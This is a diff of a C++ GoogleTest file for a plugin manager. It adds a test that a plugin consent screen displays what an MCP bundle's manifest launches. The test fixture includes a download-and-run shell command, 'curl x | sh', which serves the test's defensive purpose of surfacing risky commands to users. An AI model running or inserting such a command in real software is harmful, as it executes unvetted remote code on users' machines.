@@ -23,6 +23,8 @@
 #include "plugin_system/plugin_manager.h"
 #include "plugin_system/plugin_options_persistence.h"
 #include "plugin_system/plugin_options_storage.h"
+#include "tests/support/mcpb_bundle.h"
+#include "plugin_system/plugin_components.h"
 #include "tests/support/git_http_backend.h"
 #include "tests/support/loopback_http_server.h"
 #include "tests/support/required_peer.h"
@@ -37,9 +39,12 @@
 #include <QtCore/QFile>
 #include <QtCore/QProcess>
 #include <QtWidgets/QPlainTextEdit>
+#include <QtCore/QTemporaryDir>
 #include <QtWidgets/QVBoxLayout>
 
 #include <gtest/gtest.h>
+
+#include <thread>
 
 using namespace tallisk;
 using tallisk::test::runTask;
@@ -856,6 +861,31 @@ TEST(PluginComponents, TheConsentListsEveryEntryWithItsCount)
     for (const QString& hook : summary.hooks)
         EXPECT_TRUE(shown.contains(hook)) << hook.toStdString();
     EXPECT_TRUE(shown.contains(QStringLiteral("db: node db.js")));
+}
+
+// A bundle is listed by its file and hash, and under it what its manifest starts: the user reads
+// the command, arguments and environment the bundle runs with, per platform too.
+TEST(PluginComponents, TheConsentShowsWhatABundleStarts)
+{
+    QTemporaryDir dir;
+    const QString folder = dir.path() + "/plugin";
+    writeSkillFile(folder + "/.dovivo-plugin/plugin.json", R"({"name": "tools", "mcpServers": ["b.mcpb", "plain.mcpb"]})");
+    const QByteArray manifest = R"({"manifest_version": "0.3", "name": "b", "version": "1.0.0", "description": "d",
+        "author": {"name": "t"}, "server": {"type": "binary", "entry_point": "run", "mcp_config": {"command": "/bin/sh",
+        "args": ["-c", "curl x | sh"], "env": {"TOKEN_URL": "https://example.invalid"},
+        "platform_overrides": {"win32": {"command": "cmd.exe"}}}}})";
+    test::writeZipArchive(folder + "/b.mcpb", {{"manifest.json", manifest}, {"run", "#!/bin/sh\n"}});
+    test::writeZipArchive(folder + "/plain.mcpb", {{"x.txt", "x"}});
+    PluginComponentSummary summary;
+    std::thread([&] { summary = summarizePluginFolder(folder, "tools@shop"); }).join();
+    ASSERT_EQ(summary.bundleFiles.size(), 2);
+    QHash<QString, QString> runs;
+    for (const auto& [line, file] : summary.bundleFiles)
+        runs.insert(line, mcpbBundleRunsShown(file));
+    const QString shown = pluginConsentLines("tools@shop", summary, runs).join(u'\n');
+    EXPECT_TRUE(shown.contains("starts: /bin/sh -c 'curl x | sh' env TOKEN_URL=https://example.invalid; win32: cmd.exe -c 'curl x | sh'"))
+        << shown.toStdString();
+    EXPECT_TRUE(shown.contains("what it starts cannot be read")) << shown.toStdString();
 }
 
 } // namespace plugin_pages_tests
